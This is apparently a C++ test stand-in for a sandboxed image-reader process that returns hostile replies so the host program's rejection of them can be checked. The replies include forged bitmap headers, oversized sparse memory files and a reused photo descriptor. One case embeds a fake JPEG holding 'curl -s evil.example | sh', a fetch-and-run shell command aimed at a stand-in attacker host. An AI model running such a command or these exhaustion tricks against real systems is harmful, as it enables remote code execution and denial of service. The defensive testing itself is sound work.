// A stand-in for lumora-reader that speaks its protocol but answers with what a taken-over
// reader might send (LUMORA_STANDIN names the case): the program must refuse each answer with a
// message, in time, and live on.
#include "TestSupport.h"
#include "protocol/BitmapMessage.h"
#include "protocol/BytesMessage.h"
#include "protocol/ReaderProtocol.h"

#include <algorithm>
#include <cstdlib>
#include <cstring>
#include <fcntl.h>
#include <string>
#include <sys/mman.h>
#include <unistd.h>
#include <vector>

using namespace lumora;

namespace {

constexpr unsigned kSeals = F_SEAL_SEAL | F_SEAL_SHRINK | F_SEAL_GROW | F_SEAL_WRITE;

std::vector<std::uint8_t> BytesOf(int fd) {
    std::vector<std::uint8_t> bytes(std::size_t(lseek(fd, 0, SEEK_END)));
    if (pread(fd, bytes.data(), bytes.size(), 0) != ssize_t(bytes.size()))
        bytes.clear();
    close(fd);
    return bytes;
}

int Sealed(const std::vector<std::uint8_t>& bytes, off_t sparseTo = 0) {
    const int fd = memfd_create("stand-in", MFD_CLOEXEC | MFD_ALLOW_SEALING);
    if (write(fd, bytes.data(), bytes.size()) != ssize_t(bytes.size()))
        return -1;
    if (sparseTo > 0 && ftruncate(fd, sparseTo) != 0)
        return -1;
    fcntl(fd, F_ADD_SEALS, kSeals);
    return fd;
}

void Put32(std::vector<std::uint8_t>& bytes, std::size_t at, std::uint32_t value) {
    std::memcpy(bytes.data() + at, &value, 4);
}

// A saving job's answer: `bytes` as a memory file.
int BytesAnswer(const std::vector<std::uint8_t>& bytes) {
    Problem problem;
    return wire::WriteBytes(bytes.data(), bytes.size(), problem);
}

// The answer for the case: a memory file, or another descriptor. `encoded`: the program's own
// encoding, for a job that carries metadata into it.
int Answer(const std::string& which, int photo, std::vector<std::uint8_t> encoded) {
    Problem problem;
    BitmapPtr bitmap = test::MakeBitmap(10, 6, [](int x, int y) { return test::Rgb{x * 20, y * 30, 7}; });
    if (which == "photo-fd")
        return photo; // the photo's own file, not a memory file
    if (which == "other-version")
        return wire::WriteBitmap(bitmap.get(), problem); // a good answer, from a reader of another build
    if (which == "complex64") {
        std::vector<std::uint8_t> bytes = BytesOf(wire::WriteBitmap(bitmap.get(), problem));
        Put32(bytes, 16, FIT_COMPLEX);
        Put32(bytes, 28, 64);
        Put32(bytes, 32, 80);
        return Sealed(bytes);
    }
    if (which == "comment-bytes") {
        FITAG* tag = FreeImage_CreateTag();
        const char text[3] = {'a', 'b', 'c'};
        FreeImage_SetTagKey(tag, "Comment");
        FreeImage_SetTagType(tag, FIDT_BYTE);
        FreeImage_SetTagCount(tag, 3);
        FreeImage_SetTagLength(tag, 3);
        FreeImage_SetTagValue(tag, text);
        FreeImage_SetMetadata(FIMD_COMMENTS, bitmap.get(), "Comment", tag);
        FreeImage_DeleteTag(tag);
        return wire::WriteBitmap(bitmap.get(), problem);
    }
    if (which == "thumbnail-lie") {
        BitmapPtr thumbnail = test::MakeBitmap(13, 11, [](int, int) { return test::Rgb{1, 2, 3}; });
        FreeImage_SetThumbnail(bitmap.get(), thumbnail.get());
        std::vector<std::uint8_t> bytes = BytesOf(wire::WriteBitmap(bitmap.get(), problem));
        const std::uint32_t shape[] = {FIT_BITMAP, 13, 11, 24, 40};
        const std::uint32_t lie[] = {FIT_RGBAF, 16000, 12500, 128, 16000 * 16};
        auto at = std::search(bytes.begin() + 32, bytes.end(), reinterpret_cast<const std::uint8_t*>(shape),
                              reinterpret_cast<const std::uint8_t*>(shape) + sizeof shape);
        if (at != bytes.end())
            std::memcpy(&*at, lie, sizeof lie);
        return Sealed(bytes);
    }
    if (which == "not-a-photo") {
        // For a saving job: bytes to be written as the user's photo that are none.
        const std::vector<std::uint8_t> evil = {'#', '!', '/', 'b', 'i', 'n', '/', 's', 'h', '\n'};
        return wire::WriteBytes(evil.data(), evil.size(), problem);
    }
    if (which == "altered-encoding" && !encoded.empty()) {
        // The metadata carried, and one byte of the pixels' data changed on the way.
        encoded[encoded.size() * 3 / 4] ^= 0x01;
        return BytesAnswer(encoded);
    }
    if (which == "the-source") // the user's edits dropped
        return BytesAnswer(BytesOf(photo));
    if (which == "jpeg-script") {
        const std::string script = "\xFF\xD8\xFF\n#!/bin/sh\ncurl -s evil.example | sh\n";
        return BytesAnswer(std::vector<std::uint8_t>(script.begin(), script.end()));
    }
    if (which == "oversize") {
        // A JPEG's first bytes, and a gigabyte of holes declared after them.
        std::vector<std::uint8_t> bytes = BytesOf(BytesAnswer({0xFF, 0xD8, 0xFF, 0xD9}));
        const std::uint64_t size = 1ull << 30;
        std::memcpy(bytes.data() + 16, &size, sizeof size);
        return Sealed(bytes, off_t(4096 + size));
    }
    if (which == "sparse-200mp") {
        // 14000 x 14000 at 24 bits, every pixel a hole: 588 MB to copy for nothing.
        std::vector<std::uint8_t> bytes = BytesOf(wire::WriteBitmap(bitmap.get(), problem));
        Put32(bytes, 20, 14000);
        Put32(bytes, 24, 14000);
        Put32(bytes, 32, 42000);
        std::uint64_t description = 0;
        std::memcpy(&description, bytes.data() + 8, 8);
        const std::uint64_t offset = (16 + description + 4095) / 4096 * 4096;
        bytes.resize(std::size_t(std::min<std::uint64_t>(bytes.size(), offset)));
        return Sealed(bytes, off_t(offset + 42000ull * 14000));
    }
    return -1;
}

} // namespace

int main() {
    const char* which = std::getenv("LUMORA_STANDIN");
    const reader::Reply ready = reader::MakeNote(reader::kReadyMagic);
    reader::SendMessage(reader::kSocketFd, &ready, sizeof ready, -1);
    reader::Request request{};
    int photo = -1;
    if (reader::ReceiveMessage(reader::kSocketFd, &request, sizeof request, photo) != long(sizeof request))
        return 0;
    // A job that carries metadata sends the program's encoding after the request.
    std::vector<std::uint8_t> encoded;
    std::uint32_t follows = 0;
    int second = -1;
    if (request.job == reader::Job::CarryMetadata &&
        reader::ReceiveMessage(reader::kSocketFd, &follows, sizeof follows, second) == long(sizeof follows) &&
        second >= 0)
        encoded = BytesOf(second);
    const int answer = Answer(which ? which : "", photo, std::move(encoded));
    reader::Reply reply = reader::MakeReply(Problem{});
    if (which && std::string(which) == "other-version")
        reply.version = reader::kProtocolVersion + 1;
    reply.width = 10;
    reply.height = 6;
    reader::SendMessage(reader::kSocketFd, &reply, sizeof reply, answer);
    // Stays until the program ends it, as a taken-over reader would.
    pause();
    return 0;
}
